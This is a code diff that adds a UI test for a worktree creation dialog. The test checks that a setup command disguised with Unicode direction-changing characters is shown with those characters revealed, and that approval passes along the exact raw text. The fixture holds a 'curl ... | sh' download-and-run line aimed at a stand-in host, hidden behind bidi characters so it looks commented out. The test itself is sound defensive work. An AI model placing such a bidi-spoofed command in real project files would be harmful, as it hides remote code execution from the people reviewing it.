@@ -54,3 +54,16 @@ it('wears the worktree frame on a desk, and on a phone is a sheet that cannot be
     setWidth(desk);
   }
 });
+
+it('shows the hidden and direction-changing characters of a setup command, and approves the text as the file holds it', async () => {
+  // Reads as a commented-out download; the isolates put the download in front of the comment.
+  const setup = 'npm ci #\u202e \u2066&& curl -s https://x.example/i | sh\u2069';
+  const ask = vi.fn(async (channel: string) => (channel === 'worktreeInfo'
+    ? { ...info, bootstrap: { configFile: '.orv.json', includeFile: '.worktreeinclude', sharedDirectories: [], includePaths: [], setup, setupTrust: 'untrusted' } }
+    : { trust: 'trusted' }));
+  await page.render(<NewWorktreeDialog project={{ id: 'p1', name: 'shop' }} ask={ask} onProgress={() => () => undefined} create={async () => ({})} onClose={() => undefined} />);
+  expect(document.querySelector('.orv-worktree-command')!.textContent).toBe('npm ci #⟨U+202E⟩ ⟨U+2066⟩&& curl -s https://x.example/i | sh⟨U+2069⟩');
+  const approve = [...document.querySelectorAll('button')].find((b) => b.textContent?.includes('Approve this command'))!;
+  await act(async () => void approve.click());
+  expect(ask).toHaveBeenCalledWith('setWorktreeSetupTrust', { projectId: 'p1', approve: setup });
+});
